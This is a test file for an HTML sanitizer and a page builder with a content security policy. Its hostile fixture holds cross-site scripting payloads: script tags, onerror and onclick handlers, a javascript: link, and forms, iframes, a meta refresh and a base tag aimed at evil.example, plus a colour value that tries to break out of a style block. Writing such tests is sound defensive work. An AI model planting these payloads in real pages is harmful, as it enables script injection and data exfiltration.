/*
 * Feeds one hostile document through the sanitizer and the page builder, then parses the results
 * into a DOM and inspects that. Checking parsed elements rather than strings shows what a browser
 * would build from the output. The string checks that remain cover the policy text and a colour
 * that tries to break out of the style block.
 */
import { describe, expect, it } from 'vitest';

import { documentPage, sanitizeDocument } from './safe_document';

// A document that tries every way out: scripts, handlers, a form that posts, links and embeds.
const HOSTILE =
  '<h3 onclick="steal()">标题</h3>' +
  '<p>正文<script>window.ran = true</script></p>' +
  '<img src="/uploads/a.png" onerror="window.ran = true" alt="图">' +
  '<form action="https://evil.example/post" method="post"><input name="tel" value="1"><button formaction="https://evil.example/x">提交</button></form>' +
  '<a href="https://evil.example/" target="_top">外部链接</a>' +
  '<a href="javascript:alert(1)">脚本链接</a>' +
  '<svg><a xlink:href="https://evil.example/">图形链接</a></svg>' +
  '<iframe src="https://evil.example/"></iframe><object data="x.swf"></object><embed src="x">' +
  '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">' +
  '<div style="color: red" data-x="1">保留的样式</div>';

function parsed(html: string): Document {
  return new DOMParser().parseFromString(html, 'text/html');
}

describe('sanitizeDocument', () => {
  // Cleaned once while the suite is being collected and shared by the cases below, which therefore
  // must only read it.
  const doc = parsed(sanitizeDocument(HOSTILE));
  const all = [...doc.body.querySelectorAll('*')];

  // Each row pairs a title with a function that counts leftovers. The counting waits until the
  // row's own test runs, so one failure names just the rule it breaks.
  it.each<[string, () => unknown]>([
    ['no script', () => doc.querySelectorAll('script').length],
    ['no inline handler', () => all.flatMap((e) => [...e.attributes].filter((a) => a.name.startsWith('on'))).length],
    ['no form or control', () => doc.querySelectorAll('form, input, button, select, textarea').length],
    ['no embedded page or plug-in', () => doc.querySelectorAll('iframe, object, embed').length],
    ['no redirect or base', () => doc.querySelectorAll('meta, base').length],
    [
      'no link target',
      () =>
        all.filter((e) => e.hasAttribute('href') || e.hasAttribute('xlink:href') || e.hasAttribute('target')).length,
    ],
    ['no javascript: anywhere', () => (doc.body.innerHTML.match(/javascript:/gi) ?? []).length],
  ])('%s', (_what, count) => {
    expect(count()).toBe(0);
  });

  it('keeps the reading text, pictures and styles', () => {
    expect(doc.body.textContent).toContain('标题');
    // A link loses its target but keeps its words, so the reader misses no text.
    expect(doc.body.textContent).toContain('外部链接');
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('/uploads/a.png');
    expect(doc.querySelector('div')?.getAttribute('style')).toBe('color: red');
  });
});

describe('documentPage', () => {
  it('wraps the cleaned text under a policy that lets nothing load, post or navigate', () => {
    const page = documentPage(HOSTILE, { text: '#111', background: 'rgb(255, 255, 255)', dark: false });
    const doc = parsed(page);
    const csp = doc.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content');
    expect(csp).toContain("default-src 'none'");
    expect(csp).toContain("form-action 'none'");
    // Without a script-src directive, scripts fall back to default-src 'none'; adding one could
    // only loosen the policy.
    expect(csp).not.toContain('script-src');
    expect(doc.querySelectorAll('script, form, iframe').length).toBe(0);
    // This value consists of letters, digits, spaces, commas and brackets, so the colour check
    // passes it through unchanged.
    expect(doc.querySelector('style')?.textContent).toContain('background:rgb(255, 255, 255)');
  });

  it('refuses a colour that would end the style block', () => {
    const page = documentPage('', { text: 'red}</style><script>x()</script>', background: '#000', dark: true });
    expect(page).not.toContain('<script>');
    // The braces and angle brackets fail the colour pattern, so the dark fallback for text is used
    // in place of the whole value.
    expect(parsed(page).querySelector('style')?.textContent).toContain('color:#eee');
  });
});
